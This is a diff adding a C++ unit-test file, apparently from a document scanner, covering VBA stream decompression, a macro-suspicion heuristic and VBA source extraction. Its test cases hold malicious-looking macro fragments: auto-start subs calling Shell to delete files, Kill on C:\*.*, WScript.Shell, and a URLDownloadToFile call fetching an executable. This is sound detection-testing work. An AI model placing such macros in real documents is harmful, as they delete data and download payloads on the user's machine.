@@ -1,0 +1,127 @@
+// VBA projects: the compression of their streams, the macro heuristic over
+// module source, and reading the sources out of a compound file.
+#include <gtest/gtest.h>
+
+#include "compound_file.h"
+#include "fixtures/vba_fixtures.h"
+#include "macro_heuristic.h"
+#include "vba_compression.h"
+#include "vba_project.h"
+
+namespace qz::test {
+namespace {
+
+std::span<const uint8_t> Bytes(const std::string& s) {
+  return {reinterpret_cast<const uint8_t*>(s.data()), s.size()};
+}
+
+std::string Unhex(std::string_view hex) {
+  std::string out;
+  for (size_t i = 0; i + 1 < hex.size(); i += 3) out.push_back(static_cast<char>(std::stoi(std::string(hex.substr(i, 2)), nullptr, 16)));
+  return out;
+}
+
+std::string Decompressed(const std::string& in, qze::VbaDecompression want = qze::VbaDecompression::kOk,
+                         size_t max = 1 << 24) {
+  std::vector<uint8_t> out;
+  EXPECT_EQ(qze::DecompressVba(Bytes(in), max, &out), want);
+  return std::string(out.begin(), out.end());
+}
+
+// The two worked examples of the format's description: literals only, and
+// literals mixed with copy tokens of growing offset width.
+TEST(VbaCompression, DecodesTheFormatsWorkedExamples) {
+  EXPECT_EQ(Decompressed(Unhex("01 19 b0 00 61 62 63 64 65 66 67 68 00 69 6a 6b 6c 6d 6e 6f 70 00 71 72 73 74 75 "
+                               "76 2e ")),
+            "abcdefghijklmnopqrstuv.");
+  EXPECT_EQ(Decompressed(Unhex("01 2f b0 00 23 61 61 61 62 63 64 65 82 66 00 70 61 67 68 69 6a 01 38 08 61 6b 6c "
+                               "00 30 6d 6e 6f 70 06 71 02 70 04 10 72 73 74 75 76 10 77 78 79 7a 00 3c ")),
+            "#aaabcdefaaaaghijaaaaaklaaamnopqaaaaaaaaaaaarstuvwxyzaaa");
+}
+
+TEST(VbaCompression, RoundTripsAcrossChunksAndStopsAtTheLimit) {
+  std::string text;
+  for (int i = 0; text.size() < 20000; ++i) text += "Sub Line" + std::to_string(i % 37) + "()\r\nEnd Sub\r\n";
+  const std::string compressed = CompressVba(text);
+  EXPECT_LT(compressed.size(), text.size() / 2);
+  EXPECT_EQ(Decompressed(compressed), text);
+  EXPECT_EQ(Decompressed(compressed, qze::VbaDecompression::kCut, 5000), text.substr(0, 5000));
+}
+
+TEST(VbaCompression, DamagedContainersAreRecognised) {
+  const std::string good = CompressVba("Attribute VB_Name = \"Module1\"\r\nAttribute VB_Name = \"Module1\"\r\n");
+  std::string bad_chunk = good;
+  bad_chunk[2] = static_cast<char>(bad_chunk[2] & 0x8F);  // chunk signature bits cleared
+  std::string far_copy = Unhex("01 03 b0 01 10 00 ");  // a copy token before any byte
+  const std::string cases[] = {"", "\x02" + good.substr(1), bad_chunk, far_copy, good.substr(0, 1) + "\x05"};
+  for (const auto& c : cases) Decompressed(c, qze::VbaDecompression::kDamaged);
+}
+
+TEST(MacroHeuristic, AutoStartWithADangerousCallIsSuspicious) {
+  struct Case {
+    const char* source;
+    bool auto_start;
+    bool action;
+  };
+  const Case cases[] = {
+      {"Sub AutoOpen()\r\n  Shell \"cmd /c del x\"\r\nEnd Sub\r\n", true, true},
+      {"Private Sub Document_Open()\nx = 1\nEnd Sub\n", true, false},
+      {"Private Sub workbook_open()\nEnd Sub\n", true, false},
+      {"Sub Auto_Open ()\nEnd Sub\n", true, false},
+      {"Sub Helper()\n  URLDownloadToFileA 0, u, f, 0, 0\nEnd Sub\n", false, true},
+      {"Sub Helper()\n  Set o = CreateObject(\"WScript.Shell\")\nEnd Sub\n", false, true},
+      {"Sub Helper()\n  Kill \"C:\\*.*\"\nEnd Sub\n", false, true},
+      {"Sub Helper()\n  ThisDocument.VBProject.VBComponents(1).Export f\nEnd Sub\n", false, true},
+      // Not so: other words that contain the names, calls of them, comments.
+      {"Sub Skill()\n  ShellSort a\n  KillCount = 0\nEnd Sub\n", false, false},
+      {"Sub Main()\n  Call AutoOpen\nEnd Sub\n", false, false},
+      {"' Sub AutoOpen()\n  Rem Shell here\nx = \"it's\" ' Kill\n", false, false},
+      {"Function AutoExec()\nEnd Function\n", true, false},
+  };
+  for (const auto& c : cases) {
+    qze::MacroTraits traits;
+    qze::ReadMacroSource(c.source, &traits);
+    EXPECT_EQ(traits.auto_start, c.auto_start) << c.source;
+    EXPECT_EQ(traits.action, c.action) << c.source;
+    EXPECT_EQ(qze::IsSuspicious(traits), c.auto_start && c.action) << c.source;
+  }
+}
+
+TEST(VbaProject, SourcesOfEveryModuleAreJudgedTogether) {
+  // The auto-start in one module, the call in another.
+  const std::vector<VbaModule> split = {
+      {"ThisDocument", "Private Sub Document_Open()\r\n  Module1.Fetch\r\nEnd Sub\r\n"},
+      {"Module1", "Sub Fetch()\r\n  URLDownloadToFile 0, \"http://x/y\", \"y.exe\", 0, 0\r\nEnd Sub\r\n"},
+  };
+  const std::string doc = WordDocumentWithMacros(split);
+  const qze::ByteSource source(Bytes(doc));
+  qze::CompoundFile file;
+  ASSERT_EQ(file.Open(&source), qze::CompoundStatus::kOk);
+  const std::vector<uint32_t> storages = qze::FindVbaStorages(file);
+  ASSERT_EQ(storages.size(), 1u);
+  EXPECT_EQ(std::string(file.entries()[file.entries()[storages[0]].parent].name.begin(),
+                        file.entries()[file.entries()[storages[0]].parent].name.end()),
+            "Macros");
+  uint64_t budget = 1 << 20;
+  qze::MacroTraits traits;
+  EXPECT_EQ(qze::ReadVbaSources(file, storages[0], &budget, &traits), qze::VbaSourceStatus::kComplete);
+  EXPECT_TRUE(qze::IsSuspicious(traits));
+
+  // The budget bounds what is read: the call lies beyond it.
+  budget = split[0].source.size() + 10;
+  traits = {};
+  EXPECT_EQ(qze::ReadVbaSources(file, storages[0], &budget, &traits), qze::VbaSourceStatus::kPartial);
+  EXPECT_TRUE(traits.auto_start);
+  EXPECT_FALSE(traits.action);
+}
+
+TEST(VbaProject, DocumentsWithoutAProjectHaveNone) {
+  const std::string plain = WriteCompoundFile({{"WordDocument", std::string(700, 'w')}, {"VBA", "not a storage"}});
+  const qze::ByteSource source(Bytes(plain));
+  qze::CompoundFile file;
+  ASSERT_EQ(file.Open(&source), qze::CompoundStatus::kOk);
+  EXPECT_TRUE(qze::FindVbaStorages(file).empty());
+}
+
+}  // namespace
+}  // namespace qz::test
